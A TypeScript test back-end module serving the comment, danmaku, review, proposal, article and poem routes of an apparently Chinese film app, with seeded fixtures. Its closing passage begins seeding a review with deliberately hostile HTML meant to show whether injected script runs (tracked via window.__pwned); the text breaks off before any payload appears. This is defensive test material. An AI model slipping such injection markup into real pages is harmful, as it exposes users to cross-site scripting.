/*
 * Serves the social routes of the test back end from one in-memory data set, which it also fills
 * with fixtures. Handlers reach their rows through data(), which seeds a data set the first time
 * it meets it, and reply through sealed or refused. Who voted for what is kept in a shared set of
 * marks, while the totals sit on the rows, so a vote has to change both. Reads combine the two
 * into copies made for the viewer. Setup already needs the seeded rows, because article and poem
 * paths are registered one per row.
 */
import sharp from 'sharp';
import type { BackendModule } from '../test-backend';
import { isReply, signedIn } from './account';
import { dataOf, type CommentRow, type ServiceData } from './service-data';
import { bodyOf, pageOf, refused, sealed, tokenOf } from './sealed';

/**
 * How a write route answers when a test asks (`backend.state.communityAnswers[path]`): true or false
 * as the reply's data, or "fail" for a refusal the client reports. Routes not listed behave normally.
 */
export type CommunityAnswer = boolean | 'fail';

/** Comments, danmaku, reviews, proposals, articles and poems. */
export const community: BackendModule = (backend) => {
  // Remembers data sets by identity, so fixtures go in once per object and a different object from
  // dataOf would be seeded in its turn. The weak set doesn't keep a dropped data set in memory.
  const seeded = new WeakSet<ServiceData>();
  const data = () => {
    const d = dataOf(backend);
    if (!seeded.has(d)) {
      seeded.add(d);
      seedCommunity(d);
    }
    return d;
  };
  // Looked up on each request, so a test can set or clear an answer after the routes are
  // registered.
  const answers = () => (backend.state.communityAnswers ??= {}) as Record<string, CommunityAnswer>;
  /** A write route: the answer a test asked for, else the handler's own. */
  const write = (path: string, handler: Parameters<typeof backend.route>[2]) =>
    backend.route('POST', path, (req, b) => {
      // A forced answer replaces the handler entirely, so no row or mark changes. "fail" is
      // refused before the sign-in check, while true and false still need a signed-in user and
      // otherwise return the sign-in reply.
      const asked = answers()[path];
      if (asked === 'fail') return refused('服务器繁忙，请稍后再试');
      if (asked !== undefined) {
        const user = signedIn(req, b);
        return isReply(user) ? user : sealed(asked);
      }
      return handler(req, b);
    });
  // 0 stands for a request without a token. The vote helpers look up marks only for ids above 0,
  // so such a reader gets the flags stored on the row.
  const viewer = (req: Parameters<typeof tokenOf>[0]) => tokenOf(req)?.userId ?? 0;
  // Every vote is one string in the set, such as "7:comment:like:901" for user 7 liking comment
  // 901. The kind carries both the table and the vote, which keeps equal ids in different tables
  // apart.
  const marked = (userId: number, kind: string, id: number) => data().marks.has(`${userId}:${kind}:${id}`);
  /** A comment as the viewer sees it: their own like and block. */
  const withVotes = (userId: number, c: CommentRow): CommentRow => ({
    ...c,
    isLike: userId > 0 ? marked(userId, 'comment:like', c.comment_id) : (c.isLike ?? false),
    isBlock: userId > 0 ? marked(userId, 'comment:block', c.comment_id) : (c.isBlock ?? false),
  });
  // Flips a mark and returns its new state. Set.delete reports whether the key was there, so that
  // one call both tests for the vote and removes it; callers use the result to move the row's
  // count up or down.
  const toggle = (userId: number, kind: string, id: number): boolean => {
    const key = `${userId}:${kind}:${id}`;
    if (data().marks.delete(key)) return false;
    data().marks.add(key);
    return true;
  };

  // comments
  const comments = '/api/v1/comments';
  // Lists a thread's top-level comments only; replies are fetched through the reply route. The
  // thread name must match in full.
  backend.route('POST', `${comments}/parent`, (req) => {
    const b = bodyOf(req);
    const top = data().comments.filter((c) => c.comment_name === b.comment_name && !c.isReply);
    return sealed(pageOf(top, b.page, b.count).map((c) => withVotes(viewer(req), c)));
  });
  // Finds every reply under one top comment, including answers to other replies, because reply_id
  // names the top comment and parent_id the comment actually answered.
  backend.route('POST', `${comments}/reply`, (req) => {
    const b = bodyOf(req);
    return sealed(
      pageOf(
        data().comments.filter((c) => c.reply_id === b.comment_id),
        b.page,
        b.count,
      ).map((c) => withVotes(viewer(req), c)),
    );
  });
  write(`${comments}/add`, (req) => {
    // signedIn yields either the user or a finished reply saying why not, so each handler must
    // test with isReply before it uses the result.
    const user = signedIn(req, backend);
    if (isReply(user)) return user;
    const b = bodyOf(req);
    if (typeof b.content !== 'string' || b.content.trim() === '') return refused('评论内容不能为空');
    // A parent_id that is no number, or that matches no comment, leaves parent undefined, and the
    // new row is then stored as a top-level comment.
    const parent =
      typeof b.parent_id === 'number' ? data().comments.find((c) => c.comment_id === b.parent_id) : undefined;
    // New ids come from the data set's one counter, which danmaku, reviews and proposals draw on
    // too. The row goes to the end of the list, after the seeded comments.
    data().comments.push({
      comment_id: data().nextId++,
      comment_name: String(b.comment_name ?? ''),
      content: b.content,
      created_at: data().time,
      user_id: user.user_id,
      username: user.username,
      headshot: user.headshot,
      label: user.label,
      like_count: 0,
      ...(parent
        ? {
            reply_id: Number(b.reply_id),
            parent_id: parent.comment_id,
            reply_user_id: parent.user_id,
            reply_username: parent.username,
            isReply: true,
          }
        : { isReply: false, reply_count: 0 }),
    });
    // The count belongs to the top comment, not to the one answered. Answering 933 with reply_id
    // 901 stores parent_id 933 and raises the reply_count of 901 from 7 to 8.
    const top = parent ? data().comments.find((c) => c.comment_id === Number(b.reply_id)) : undefined;
    if (top) top.reply_count = (top.reply_count ?? 0) + 1;
    return sealed(true, 1, '评论成功');
  });
  write(`${comments}/action`, (req) => {
    const user = signedIn(req, backend);
    if (isReply(user)) return user;
    const b = bodyOf(req);
    const comment = data().comments.find((c) => c.comment_id === b.comment_id);
    if (!comment) return refused('评论不存在');
    // Reports only add to the count. They leave no mark, so a repeated report from the same user
    // counts again.
    if (b.action === 'report') {
      comment.report_count = (comment.report_count ?? 0) + 1;
      return sealed(true);
    }
    // Unknown actions stop here, before any mark or count is touched.
    if (b.action !== 'like' && b.action !== 'block') return refused('未知操作');
    // Like and block toggle the viewer's vote; liking clears a block and the other way round.
    const [mine, other] = b.action === 'like' ? (['like', 'block'] as const) : (['block', 'like'] as const);
    // Translates a vote into the name of the row field that counts it.
    const counter = (kind: 'like' | 'block') => (kind === 'like' ? 'like_count' : 'block_count');
    // The opposite vote goes first, and its count drops only if the mark was really there. The key
    // must have the same shape as the one toggle builds. If user 7 has blocked 902 and now likes
    // it, block_count goes from 1 to 0 and like_count from 34 to 35; a second like takes it back
    // to 34.
    if (data().marks.delete(`${user.user_id}:comment:${other}:${comment.comment_id}`))
      comment[counter(other)] = Math.max(0, (comment[counter(other)] ?? 0) - 1);
    const on = toggle(user.user_id, `comment:${mine}`, comment.comment_id);
    comment[counter(mine)] = Math.max(0, (comment[counter(mine)] ?? 0) + (on ? 1 : -1));
    // Answers true whichever way the vote went, unlike the review and article votes, which return
    // the new state.
    return sealed(true);
  });

  write(`${comments}/delete`, (req) => {
    const user = signedIn(req, backend);
    if (isReply(user)) return user;
    const comment = data().comments.find((c) => c.comment_id === bodyOf(req).comment_id);
    if (!comment) return refused('评论不存在');
    // Ownership is checked on the stored row before anything is removed.
    if (comment.user_id !== user.user_id) return refused('只能删除自己的评论');
    // Puts a new array in place of the old one, so code must read data().comments afresh and not
    // hold on to an earlier array.
    data().comments = data().comments.filter((c) => c.comment_id !== comment.comment_id);
    // The loose comparison covers both null and undefined, since a top-level comment carries no
    // reply_id and has no count to lower.
    const top =
      comment.reply_id != null ? data().comments.find((c) => c.comment_id === comment.reply_id) : undefined;
    // A missing count is taken as 1, so that removing the reply leaves 0.
    if (top) top.reply_count = Math.max(0, (top.reply_count ?? 1) - 1);
    return sealed(true, 1, '删除成功');
  });

  // danmaku
  const danmaku = '/api/v1/movie/danmaku';
  // Returns the danmaku of one video position within a time window. The window includes its start
  // but not its end, so with windows 0–60 and 60–120 an item at "60" comes only in the second.
  // Times are stored as text and compared as numbers; a missing bound becomes NaN, which matches
  // nothing.
  backend.route('POST', `${danmaku}/list`, (req) => {
    const b = bodyOf(req);
    const start = Number(b.start);
    const end = Number(b.end);
    return sealed(
      data().danmaku.filter(
        (d) =>
          d.d_name === b.d_name &&
          d.d_position === b.d_position &&
          Number(d.d_time) >= start &&
          Number(d.d_time) < end,
      ),
    );
  });
  // Registered directly and not through write, so communityAnswers has no effect on sending
  // danmaku.
  backend.route('POST', `${danmaku}/send`, (req) => {
    const user = signedIn(req, backend);
    if (isReply(user)) return user;
    const b = bodyOf(req);
    if (typeof b.d_text !== 'string' || b.d_text.trim() === '') return refused('弹幕内容不能为空');
    // Time is cut to a whole number and kept as text: 12.9 becomes "12", and a value that is no
    // number becomes "0". The position is stored as a number because the list route compares it
    // strictly.
    data().danmaku.push({
      user_id: user.user_id,
      danmaku_id: data().nextId++,
      d_name: String(b.d_name ?? ''),
      d_text: b.d_text,
      d_time: String(Math.trunc(Number(b.d_time) || 0)),
      d_position: Number(b.d_position) || 0,
      d_color: String(b.d_color ?? '#FFFFFF'),
    });
    return sealed(true, 1, '发送成功');
  });

  // long reviews and short comments
  const withReviewVotes = (userId: number, idKey: string, r: Record<string, unknown>) =>
    userId > 0
      ? {
          ...r,
          isLike: marked(
            userId,
            `${idKey === 'film_id' ? 'filmReviews' : 'shortComments'}:like`,
            r[idKey] as number,
          ),
          isNotLike: marked(
            userId,
            `${idKey === 'film_id' ? 'filmReviews' : 'shortComments'}:noLike`,
            r[idKey] as number,
          ),
        }
      : r;
  // Both review tables share these handlers. The second entry names the array in the data set and
  // also begins the mark kind, as in "filmReviews:like"; withReviewVotes spells the same strings
  // out from idKey, so the two must be changed together. idKey is the id's field name both in the
  // rows and in request bodies.
  for (const [path, rows, idKey, nameKey] of [
    ['/api/v1/movie/long', 'filmReviews', 'film_id', 'film_name'],
    ['/api/v1/movie/short', 'shortComments', 'comment_id', 'comment_name'],
  ] as const) {
    // A function and not a fixed array, so each request works on the current list of the current
    // data set.
    const list = () => data()[rows] as Record<string, unknown>[];
    backend.route('POST', `${path}/getData`, (req) => {
      const b = bodyOf(req);
      // No name: every item; a number (or digits): that user's items; else the film's.
      const name = b.name;
      // The seeded film names join title, year and director with "@", as in 封神第一部@2023@乌尔善, so
      // they can't be mistaken for a user id made of digits.
      const rows = list().filter((r) =>
        name == null || name === ''
          ? true
          : typeof name === 'number' || /^\d+$/.test(String(name))
            ? r.user_id === Number(name)
            : r[nameKey] === name,
      );
      // Votes are added after paging, only to the rows being sent, and into copies, so one
      // reader's flags never end up in the stored rows.
      return sealed(pageOf(rows, b.page, b.count).map((r) => withReviewVotes(viewer(req), idKey, r)));
    });
    write(`${path}/setData`, (req) => {
      const user = signedIn(req, backend);
      if (isReply(user)) return user;
      const b = bodyOf(req);
      // Holds the fields both tables have in common; the branch below adds the text, film name and
      // time under each table's own field names.
      const row: Record<string, unknown> = {
        [idKey]: data().nextId++,
        user_id: user.user_id,
        headshot: user.headshot,
        username: user.username,
        label: user.label,
        like_count: 0,
        not_like_count: 0,
      };
      // The score is turned into text to match the seeded reviews, whose scores are strings.
      if (rows === 'filmReviews') {
        Object.assign(row, {
          film_name: b.film_name,
          film_title: b.film_title,
          film_comments: b.film_comments,
          film_score: String(b.film_score),
          film_time: data().time,
        });
      } else {
        Object.assign(row, {
          comment_name: b.comment_name,
          comment_content: b.comment_content,
          comment_time: data().time,
        });
      }
      // New items go to the front, so the first page shows them at once; comments, by contrast,
      // are added at the end.
      list().unshift(row);
      return sealed(true, 1, '发表成功');
    });
    // The vote's name is both the last part of the path and the end of the mark kind. Here like
    // and noLike are independent: setting one doesn't clear the other.
    for (const vote of ['like', 'noLike'] as const) {
      write(`${path}/${vote}`, (req) => {
        const user = signedIn(req, backend);
        if (isReply(user)) return user;
        const row = list().find((r) => r[idKey] === bodyOf(req)[idKey]);
        if (!row) return refused('内容不存在');
        // The answer is the vote's new state.
        const counter = vote === 'like' ? 'like_count' : 'not_like_count';
        const on = toggle(user.user_id, `${rows}:${vote}`, row[idKey] as number);
        // The floor keeps a count from going below zero, and a missing count starts from 0.
        row[counter] = Math.max(0, Number(row[counter] ?? 0) + (on ? 1 : -1));
        return sealed(on);
      });
    }
    write(`${path}/delete`, (req) => {
      const user = signedIn(req, backend);
      if (isReply(user)) return user;
      const row = list().find((r) => r[idKey] === bodyOf(req)[idKey]);
      if (!row) return refused('内容不存在');
      if (row.user_id !== user.user_id) return refused('只能删除自己发布的内容');
      // Removes the row in place, found by identity, so the data set keeps the same array.
      list().splice(list().indexOf(row), 1);
      return sealed(true, 1, '删除成功');
    });
  }

  // avatars of the seeded users
  for (const [name, hue] of [
    ['avatar_01.png', 160],
    ['avatar_02.png', 210],
    ['avatar_07.png', 30],
    ['avatar_08.png', 300],
    ['avatar_default.png', 100],
  ] as const) {
    // Drawn when first requested, not at setup; later requests for the same hue reuse the finished
    // image.
    backend.route('GET', `/static/image/user/${name}`, async () => ({
      headers: { 'Content-Type': 'image/png' },
      bytes: await avatarPng(hue),
    }));
  }

  // reviews of the external site (GET, cached by the client)
  backend.route('GET', '/api/v1/movie/douban/reviews', (req) => {
    const q = req.url.searchParams;
    // The list leaves out the two long text fields; the detail route sends the whole review.
    const rows = data().doubanReviews.map(({ full_body: _f, html_content: _h, ...summary }) => summary);
    // Stored rows hold a placeholder for the server's address, so each one has to pass through
    // withBase before it is sent.
    return sealed(pageOf(rows, q.get('page'), q.get('count')).map((r) => withBase(r, backend.url)));
  });
  backend.route('GET', '/api/v1/movie/douban/detail', (req) => {
    const review = data().doubanReviews.find(
      (r) => r.review_id === Number(req.url.searchParams.get('review_id')),
    );
    return review ? sealed(withBase(review, backend.url)) : refused('影评不存在');
  });

  // proposals
  backend.route('POST', '/api/v1/propose/list', () => sealed(data().proposals));
  write('/api/v1/propose/create', (req) => {
    const user = signedIn(req, backend);
    if (isReply(user)) return user;
    const content = bodyOf(req).propose_content;
    if (typeof content !== 'string' || content.trim() === '') return refused('建议内容不能为空');
    // The newest proposal goes first. Its propose_catch is null until there is an answer; the cast
    // is needed because the field is typed as a string.
    data().proposals.unshift({
      propose_id: data().nextId++,
      user_id: user.user_id,
      label: user.label,
      propose_content: content,
      propose_catch: null as unknown as string,
      propose_time: data().time,
      username: user.username,
      headshot: user.headshot,
    });
    // The reply carries the user's account, with the two password fields taken out first.
    const { password: _p, forget_pwd: _f, ...account } = user;
    return sealed(account, 1, '提交成功');
  });

  // articles and poems
  const withMarks = <T extends Record<string, unknown>>(
    userId: number,
    kind: string,
    idKey: string,
    row: T,
  ) => ({
    ...row,
    liked: marked(userId, `${kind}:like`, row[idKey] as number),
    favorited: marked(userId, `${kind}:favorite`, row[idKey] as number),
  });
  backend.route('POST', '/api/v1/articles/prose/list', (req) => {
    const b = bodyOf(req);
    // Sorting works in place, so the copy keeps a "hot" request from reordering the stored
    // articles for later readers.
    const rows = [...data().articles];
    if (b.order_by === 'hot') rows.sort((a, c) => c.like_count - a.like_count);
    return sealed(
      pageOf(rows, b.page, b.count).map((a) => withMarks(viewer(req), 'article', 'article_id', a)),
    );
  });
  // One path is registered per article that exists at setup. Calling data() here seeds the
  // fixtures first, so 711 to 715 get their paths too; an article added later would have none. The
  // row itself is looked up again on each request.
  for (const article of data().articles.map((a) => a.article_id)) {
    backend.route('GET', `/api/v1/articles/prose/${article}`, (req) => {
      const row = data().articles.find((a) => a.article_id === article);
      return row ? sealed(withMarks(viewer(req), 'article', 'article_id', row)) : refused('文章不存在');
    });
  }
  for (const [kind, rows, idKey] of [
    ['prose', 'articles', 'article_id'],
    ['poetry', 'poems', 'poetry_id'],
  ] as const) {
    // Paths say prose and poetry while marks say article and poem. The list routes pass these same
    // mark names to withMarks, so a different spelling here would make liked and favorited stay
    // false there.
    const markKind = kind === 'prose' ? 'article' : 'poem';
    for (const mark of ['like', 'favorite'] as const) {
      // As with the article paths, each row known at setup gets its own like and favorite path,
      // and the handler keeps that row and its id.
      for (const row of data()[rows] as Record<string, unknown>[]) {
        const id = row[idKey] as number;
        write(`/api/v1/articles/${kind}/${mark}/${id}`, (req) => {
          const user = signedIn(req, backend);
          if (isReply(user)) return user;
          const on = toggle(user.user_id, `${markKind}:${mark}`, id);
          // The row's count follows the marks, as a later list shows it.
          const count = `${mark}_count`;
          // The field is like_count or favorite_count. A first like of article 711 moves it from
          // 60 to 61, and a second request takes it back.
          row[count] = Math.max(0, Number(row[count] ?? 0) + (on ? 1 : -1));
          return sealed(on);
        });
      }
      // The plural path, "likes" or "favorites", lists what the user has marked. Rows come in
      // table order, not in the order they were marked.
      backend.route('POST', `/api/v1/articles/${kind}/${mark}s`, (req) => {
        const user = signedIn(req, backend);
        if (isReply(user)) return user;
        const b = bodyOf(req);
        const mine = (data()[rows] as Record<string, unknown>[]).filter((r) =>
          marked(user.user_id, `${markKind}:${mark}`, r[idKey] as number),
        );
        return sealed(pageOf(mine, b.page, b.count).map((r) => withMarks(user.user_id, markKind, idKey, r)));
      });
    }
  }
  backend.route('GET', '/api/v1/articles/poetry/category', (req) => {
    const q = req.url.searchParams;
    const name = q.get('name') ?? '';
    // A category may hold several names joined by "-", and one match is enough: 山水 finds 山居秋暝
    // (山水-四季), 登鹳雀楼 (山水) and 江雪 (天气-山水) among the poems seeded here. Splitting first means only
    // whole names match.
    const rows = data().poems.filter((p) => name === '全部' || p.category.split('-').includes(name));
    return sealed(
      pageOf(rows, q.get('page'), q.get('count')).map((p) => withMarks(viewer(req), 'poem', 'poetry_id', p)),
    );
  });
  backend.route('POST', '/api/v1/articles/poetry/random', (req) => {
    // Zero, a negative number, or a value that is no number gives one poem.
    const limit = Math.max(1, Number(bodyOf(req).limit) || 1);
    const poems = data().poems;
    // Not random at all: the start moves on by one poem per request, so tests get a predictable
    // sequence. The cursor sits in the back end's state and begins at 0.
    const start = (backend.state.poemCursor =
      ((backend.state.poemCursor as number | undefined) ?? -1) + 1) as number;
    // With 9 poems and a limit of 3, start 0 gives 0, 1, 2, the next request 1, 2, 3, and start 8
    // wraps round to 8, 0, 1. Capping the length at the number of poems prevents repeats within
    // one reply.
    return sealed(
      Array.from({ length: Math.min(limit, poems.length) }, (_, i) => poems[(start + i) % poems.length]),
    );
  });
};

/**
 * Keeps the promise and not the finished bytes, so requests that arrive together share one
 * rendering. It belongs to the module, so all back ends in the process use the same images.
 */
const avatars = new Map<number, Promise<Buffer>>();

/** A 96 × 96 avatar: a soft radial tint of one hue. */
function avatarPng(hue: number): Promise<Buffer> {
  let png = avatars.get(hue);
  if (!png) {
    const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="96" height="96"><defs><radialGradient id="g" cx="35%" cy="30%"><stop offset="0" stop-color="hsl(${hue},70%,82%)"/><stop offset="1" stop-color="hsl(${hue},55%,48%)"/></radialGradient></defs><rect width="96" height="96" fill="url(#g)"/><circle cx="48" cy="38" r="16" fill="rgba(255,255,255,0.85)"/><ellipse cx="48" cy="84" rx="28" ry="20" fill="rgba(255,255,255,0.85)"/></svg>`;
    png = sharp(Buffer.from(svg)).png().toBuffer();
    avatars.set(hue, png);
  }
  return png;
}

/** Stands for this back end's own address in the seeded rows; replaced when they are served. */
const BASE = '{{backend}}';
/**
 * Works on the row's JSON text, which reaches the placeholder in every field, even inside HTML.
 * The result is a new object, so the stored row keeps its placeholder. The address is inserted as
 * it stands, so it must not contain quotes or backslashes.
 */
const withBase = <T>(row: T, base: string): T => JSON.parse(JSON.stringify(row).replaceAll(BASE, base)) as T;

/** The thread of the comment section fixtures: two pages of comments, replies over three pages, one reported 5 times. */
export const SEED_THREAD = '长安三万里@2023@谢君伟、邹靖@0';

/**
 * Keyed by user id. The seed rows copy name, picture and label from here, so these have to agree
 * with the accounts of the same ids.
 */
const users = {
  1: { username: '岚迹小编', headshot: 'avatar_01.png', label: '管理员,影评达人' },
  2: { username: '夜航船', headshot: 'avatar_02.png', label: '新人' },
  7: { username: '岚迹测试员', headshot: 'avatar_07.png', label: '测试员' },
  8: { username: '听雨楼', headshot: 'avatar_08.png', label: '' },
} as const;
/**
 * Works out to 1, 2, 7 or 8, so a seed row by any other author doesn't compile.
 */
type UserKey = keyof typeof users;

/**
 * Position matters: the texts become comments 901 to 914 in this order, and the first, second and
 * fourth get special counts below.
 */
const topTexts = [
  '“轻舟已过万重山”那一段，全场都安静了。',
  '高适的视角讲李白，很新颖。',
  '画面太美了，每一帧都能当壁纸。',
  '三个小时看完意犹未尽，想再去读一遍唐诗。',
  '小朋友看得很认真，回家就背《将进酒》。',
  '黄鹤楼那场戏的配乐绝了。',
  '长安的夜景做得太震撼。',
  '李白和高适的友情线让人动容。',
  '演员配音很到位，尤其是老年高适。',
  '结尾“诗在，书在，长安就在”泪目。',
  '节奏稍慢，但整体非常值得。',
  '国漫之光，支持！',
  '想去西安看看大雁塔了。',
  '岑参的出场好帅。',
];

/** Adds the community fixtures of the UI tests and the demo (once per data set). */
export function seedCommunity(d: ServiceData): void {
  // Only the placeholder goes into the rows here; the real address is filled in when a review is
  // served.
  const imageBase = BASE;
  // The authors of the seeded rows are real accounts (new registrations get the next free id).
  if (!d.users.some((u) => u.user_id === 8))
    d.users.push({
      user_id: 8,
      uuid: '',
      username: '听雨楼',
      password: 'ting-yu-lou',
      forget_pwd: '烟雨',
      headshot: 'avatar_08.png',
      label: '',
      theme: '默认',
      anim_in: '淡入',
      anim_out: '淡出',
      autograph: '一蓑烟雨任平生',
      time: '2025-08-08 08:08:08',
    });
  // Derives the varying fields from the id, so every run gives the same rows. Id 901 gets day 11,
  // the time 21:11, 27 likes and the province 陕西. The remainders keep days within 1–27, hours
  // within 20–23 and minutes within 10–19. Fields in extra come last and win.
  const comment = (
    id: number,
    user: UserKey,
    content: string,
    extra: Partial<CommentRow> = {},
  ): CommentRow => ({
    comment_id: id,
    comment_name: SEED_THREAD,
    content,
    created_at: `2026-11-${String(1 + (id % 27)).padStart(2, '0')} 2${id % 4}:1${id % 10}:00`,
    user_id: user,
    ...users[user],
    like_count: (id * 7) % 40,
    block_count: 0,
    report_count: 0,
    reply_count: 0,
    province: ['浙江', '陕西', '北京', '四川', '广东'][id % 5],
    isLike: false,
    isBlock: false,
    isReply: false,
    ...extra,
  });
  // Authors repeat in this order: 901 is by user 2, 902 by 8, 903 by 1, 904 by 7, then 905 by 2
  // again. Reply 941 below names user 8 as the author of 902 and relies on it.
  const author = (i: number): UserKey => ([2, 8, 1, 7] as const)[i % 4]!;
  topTexts.forEach((text, i) => {
    const id = 901 + i;
    // These counts are written by hand, not computed: 901 has the seven replies below and 902 has
    // one, so adding a seed reply means changing the number here. Comment 904 is the reported one.
    const extra: Partial<CommentRow> =
      i === 0 ? { reply_count: 7 } : i === 3 ? { report_count: 5 } : i === 1 ? { reply_count: 1 } : {};
    d.comments.push(comment(id, author(i), text, extra));
  });
  // Replies of 901 (three pages of 3, 3, 1), the viewer's own among them; one reply to 902.
  const replies: Array<[UserKey, string, number]> = [
    [1, '同感，那一刻鸡皮疙瘩都起来了。', 901],
    [7, '我也是，回家立刻搜了原诗。', 901],
    [8, '配乐也是加分项。', 931],
    [2, '哈哈，看来大家都被这段打动了。', 901],
    [1, '下周准备二刷。', 931],
    [7, '带爸妈一起去看的，他们也很喜欢。', 901],
    [8, '这句诗以前没觉得，现在读起来很有力量。', 901],
  ];
  // Order matters, because the answered comment is looked up among the rows already added. 933 and
  // 935 answer 931, the first reply, which must be in the list by then. Their reply_id is still
  // 901, which keeps them in that comment's list.
  replies.forEach(([user, text, answered], i) => {
    const id = 931 + i;
    const parent = d.comments.find((c) => c.comment_id === answered)!;
    d.comments.push(
      comment(id, user, text, {
        reply_id: 901,
        parent_id: answered,
        reply_user_id: parent.user_id,
        reply_username: parent.username,
        isReply: true,
        reply_count: undefined,
        like_count: i,
      }),
    );
  });
  d.comments.push(
    comment(941, 1, '视角确实独特，高适这个角色塑造得很立体。', {
      reply_id: 902,
      parent_id: 902,
      reply_user_id: 8,
      reply_username: '听雨楼',
      isReply: true,
      reply_count: undefined,
    }),
  );
  // The first episode of 繁花 (the catalogue's top film) has a short thread of its own.
  const fanhua = '繁花@2023@王家卫@0';
  // At most four texts fit, since the position becomes the last digit of an hour that starts with
  // 2.
  const fanhuaTexts: Array<[UserKey, string]> = [
    [8, '开场黄河路的长镜头一出来，王家卫的味道就对了。'],
    [2, '胡歌这一身西装太有腔调，宝总登场！'],
    [7, '爷叔那句“做生意要有底线”记下了。'],
    [1, '配乐一响，仿佛回到了九十年代的上海。'],
  ];
  // Ids run from 951 to 954. The first comment's reply_count of 1 stands for reply 955, added
  // next.
  fanhuaTexts.forEach(([user, text], i) =>
    d.comments.push(
      comment(951 + i, user, text, {
        comment_name: fanhua,
        created_at: `2026-12-0${1 + i} 2${i}:0${i}:00`,
        reply_count: i === 0 ? 1 : 0,
      }),
    ),
  );
  d.comments.push(
    comment(955, 1, '同感，光影和色调都是电影级的。', {
      comment_name: fanhua,
      reply_id: 951,
      parent_id: 951,
      reply_user_id: 8,
      reply_username: '听雨楼',
      isReply: true,
      reply_count: undefined,
    }),
  );

  // Builds a long review whose counts follow from its id: 311 gets 33 likes and 2 dislikes. User 8
  // has an empty label, so the reviews by that user show 影迷.
  const reviewRow = (
    id: number,
    user: UserKey,
    film: string,
    title: string,
    body: string,
    score: string,
    time: string,
  ) => ({
    film_id: id,
    user_id: user,
    headshot: users[user].headshot,
    username: users[user].username,
    label: users[user].label || '影迷',
    film_name: film,
    film_title: title,
    film_comments: body,
    film_score: score,
    film_time: time,
    like_count: (id * 3) % 50,
    not_like_count: id % 3,
    isLike: false,
    isNotLike: false,
  });
  // Film names here stop after the director, without the fourth part that thread names such as
  // SEED_THREAD have. Lookups compare the whole string, so the two forms don't match each other.
  d.filmReviews.push(
    reviewRow(
      311,
      2,
      '长安三万里@2023@谢君伟、邹靖',
      '以诗为骨，以友情为魂',
      '影片借高适之口回望李白的一生，盛唐气象与个人命运交织在一起。几段诗词的视觉化处理堪称惊艳，尤其是《将进酒》那场戏，天马行空却又合情合理。唯一的遗憾是中段节奏略显拖沓，但瑕不掩瑜，这是一部值得带着孩子一起看的好电影。',
      '9',
      '2026-10-20 21:00:00',
    ),
    reviewRow(
      312,
      8,
      '封神第一部@2023@乌尔善',
      '东方神话的工业化尝试',
      '特效扎实，质子团的成长线很动人，纣王的塑造也跳出了脸谱化。期待第二部。',
      '8',
      '2026-09-02 10:30:00',
    ),
    reviewRow(
      313,
      1,
      '热辣滚烫@2024@贾玲',
      '一次勇敢的自我和解',
      '比起减肥本身，影片更想讲的是如何爱自己。贾玲的表演真诚，拳击段落剪辑利落。',
      '7',
      '2026-03-15 19:45:00',
    ),
    reviewRow(
      314,
      8,
      '繁花@2023@王家卫',
      '黄河路上的霓虹与人心',
      '王家卫把九十年代的上海拍成了一场流光溢彩的梦。胡歌的阿宝从青涩到老练，眼神里藏着时代的起落；唐嫣的汪小姐泼辣又真诚，是全剧最鲜活的人物。镜头语言依旧是熟悉的味道，慢镜、光影、旁白，看久了会上瘾。',
      '9',
      '2026-12-02 23:10:00',
    ),
    reviewRow(
      315,
      2,
      '流浪地球2@2023@郭帆',
      '带着地球去流浪，也带着人去思考',
      '太空电梯、月球坠落、数字生命，三条线索交织得井然有序。比起第一部，这一部更敢于讨论选择与牺牲。刘德华饰演的图恒宇克制又动人，吴京的刘培强则多了几分柔情。国产科幻的工业水准又上了一个台阶。',
      '9',
      '2026-02-01 20:30:00',
    ),
  );
  // The short counterpart of reviewRow, with the other table's field names; id 411 gets 15 likes.
  const shortRow = (id: number, user: UserKey, film: string, text: string, time: string) => ({
    comment_id: id,
    user_id: user,
    headshot: users[user].headshot,
    username: users[user].username,
    comment_name: film,
    comment_content: text,
    like_count: (id * 5) % 30,
    not_like_count: 0,
    label: users[user].label || '影迷',
    comment_time: time,
    isLike: false,
    isNotLike: false,
  });
  d.shortComments.push(
    shortRow(
      411,
      8,
      '长安三万里@2023@谢君伟、邹靖',
      '诗在，长安就在。看完想去读全唐诗。',
      '2026-11-20 09:00:00',
    ),
    shortRow(
      412,
      1,
      '长安三万里@2023@谢君伟、邹靖',
      '今年最好的国产动画之一，画面与配乐都是顶级水准。',
      '2026-11-21 12:00:00',
    ),
    shortRow(413, 7, '封神第一部@2023@乌尔善', '质子团太帅了！', '2026-08-11 22:10:00'),
    shortRow(414, 2, '繁花@2023@王家卫', '胡歌的宝总太有腔调了，沪语版更有味道。', '2026-12-03 08:20:00'),
    shortRow(
      415,
      8,
      '繁花@2023@王家卫',
      '王家卫镜头下的黄河路，霓虹一亮就回到了九十年代。',
      '2026-12-04 21:45:00',
    ),
    shortRow(
      416,
      7,
      '流浪地球2@2023@郭帆',
      '数字生命那条线细思极恐，图恒宇的结局看哭了。',
      '2026-02-03 13:05:00',
    ),
  );

  // The external reviews: pictures from this server, and hostile markup that must not run.
  const first = d.doubanReviews.find((r) => r.review_id === 501);
  const second = d.doubanReviews.find((r) => r.review_id === 502);
  // Runs only if the data set already holds both reviews, which are changed in place and not
  // added.
  if (first && second) {
    first.rating = 50;
    second.rating = 40;
    // The film cards show the catalogue's posters of the two films.
    first.poster_link = `${imageBase}/img/film/2.png`;
    first.avatar = `${imageBase}/static/image/user/avatar_02.png`;
    // Ordinary markup with headings, a quote, a picture and a link, as the plain counterpart to
    // the second review.
    first.html_content = [
      '<h2>一、关于“家园”</h2>',
      '<p>这部电影让我重新思考了“家园”二字的分量。太空电梯坍塌的那一刻，银幕前的我屏住了呼吸。</p>',
      `<img src="${imageBase}/img/film/2.png" alt="剧照">`,
      '<blockquote>“危难当前，唯有责任。”</blockquote>',
      '<p>全文首发于<a href="https://movie.example/review/501/">豆瓣</a>。</p>',
    ].join('');
    second.poster_link = `${imageBase}/img/film/6.png`;
    second.avatar = `${imageBase}/static/image/user/avatar_08.png`;
    second.short_content =
      '“轻舟已过万重山”响起时，整个影院都安静了。这不是一部简单的动画电影，而是一封写给盛唐、写给诗歌、写给每一个曾经仰望星空的中国人的情书。高适与李白半生的交集，在三个小时里缓缓铺开。从扬州的少年意气到黄鹤楼的题诗，从长安的繁华到安史之乱的离散，诗句成了串起一个时代的线。';
    // Mixes normal content with several ways for markup to run or load something. The scripted
    // pieces set window.__pwned to a name of their own, such as "onerror" or "click", so a test
    // can tell which one ran. The heading, paragraphs and list are harmless text around them.
    second.html_content = [
      '<h1>诗在，长安就在</h1>',
